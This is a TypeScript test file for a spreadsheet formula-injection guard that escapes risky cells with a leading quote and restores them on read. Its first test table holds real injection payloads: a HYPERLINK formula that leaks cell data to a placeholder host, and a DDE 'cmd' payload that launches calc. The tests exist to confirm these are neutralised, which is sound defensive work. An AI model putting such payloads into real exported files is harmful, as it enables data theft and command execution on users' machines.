import fc from "fast-check";
import { describe, expect, it } from "vitest";
import { guardFormula, unguardFormula } from "./formulaGuard";

// Texts made of the characters that matter here, so that runs of quotes before a trigger
// come up often, mixed with arbitrary text.
const awkward = fc
  .array(
    fc.oneof(fc.constantFrom("'", "=", "+", "-", "@", "\t", "\r", " ", "a", "1"), fc.string()),
    { maxLength: 6 },
  )
  .map((parts) => parts.join(""));
const anyText = fc.oneof(awkward, fc.string({ unit: "binary" }));

describe("guardFormula and unguardFormula", () => {
  it.each([
    ['=HYPERLINK("http://x?leak="&A1,"click")', `'=HYPERLINK("http://x?leak="&A1,"click")`],
    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ["-2+3", "'-2+3"],
    ["@SUM(A1)", "'@SUM(A1)"],
    ["\tTab", "'\tTab"],
    ["\rReturn", "'\rReturn"],
    ["'=1+1", "''=1+1"],
    ["'''-x", "''''-x"],
    ["'plain", "'plain"],
    ["''", "''"],
    ["Lunch = 12", "Lunch = 12"],
    [" =1", " =1"],
    ["", ""],
  ])("writes %j as %j and reads it back", (text, written) => {
    expect(guardFormula(text)).toBe(written);
    expect(unguardFormula(written)).toBe(text);
  });

  it.each([
    ["'=1", "=1"],
    ["''+1", "'+1"],
    ["'x", "'x"],
    ["'", "'"],
    ["=1", "=1"],
  ])("reads a cell %j of someone else's file as %j", (cell, text) => {
    expect(unguardFormula(cell)).toBe(text);
  });

  it("gives back every text exactly, and never writes one that a spreadsheet would run", () => {
    fc.assert(
      fc.property(anyText, (text) => {
        const written = guardFormula(text);
        expect(unguardFormula(written)).toBe(text);
        expect(written).not.toMatch(/^[=+\-@\t\r]/);
      }),
      { numRuns: 2000 },
    );
  });
});
